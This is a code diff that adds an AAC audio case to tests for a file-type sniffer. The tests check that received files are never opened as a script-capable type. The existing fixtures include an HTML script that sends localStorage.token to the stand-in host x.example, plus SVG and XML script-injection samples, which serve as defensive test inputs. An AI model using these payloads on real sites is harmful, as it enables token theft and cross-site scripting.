@@ -12,6 +12,7 @@ const JPEG = cat([0xff, 0xd8, 0xff, 0xe0, 0, 16], text('JFIF'));
 const PDF = text('%PDF-1.7\n1 0 obj\n<< /Type /Catalog >>\nendobj\n');
 const MP4 = cat([0, 0, 0, 0x20], text('ftypisom'), [0, 0, 2, 0]);
 const MP3 = cat(text('ID3'), [4, 0, 0, 0, 0, 0, 0]);
+const AAC = cat([0xff, 0xf1, 0x50, 0x80, 0x02, 0x1f, 0xfc], [0x21, 0x00]);
 const HTML = text('<!doctype html><script>fetch("https://x.example/?" + localStorage.token)</script>');
 const SVG = text('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(document.domain)</script></svg>');
 const XML = text('<?xml version="1.0"?><x:script xmlns:x="http://www.w3.org/1999/xhtml">alert(1)</x:script>');
@@ -33,6 +34,7 @@ describe('what a received file is opened as', () => {
     ['jpeg named .svg', 'photo.svg', JPEG, 'image/jpeg'],
     ['mp4 video', 'clip.mp4', MP4, 'video/mp4'],
     ['mp3 sound', 'voice.mp3', MP3, 'audio/mpeg'],
+    ['aac sound', 'song.aac', AAC, 'audio/aac'],
     ['plain text', 'readme.txt', TXT, 'text/plain;charset=utf-8'],
     ['binary by a text name', 'dump.txt', cat([1, 2, 0, 3, 0xff]), null],
     ['unknown type', 'tool.apk', cat(text('PK'), [3, 4, 20, 0]), null],
@@ -46,7 +48,7 @@ describe('what a received file is opened as', () => {
   });
 
   it('never names a type that can run script, whatever the bytes', () => {
-    for (const b of [HTML, SVG, XML, TXT, PNG, PDF, MP4, MP3, JPEG]) {
+    for (const b of [HTML, SVG, XML, TXT, PNG, PDF, MP4, MP3, AAC, JPEG]) {
       expect(sniffMediaType(b) ?? '').not.toMatch(/html|svg|xml|javascript/);
     }
   });
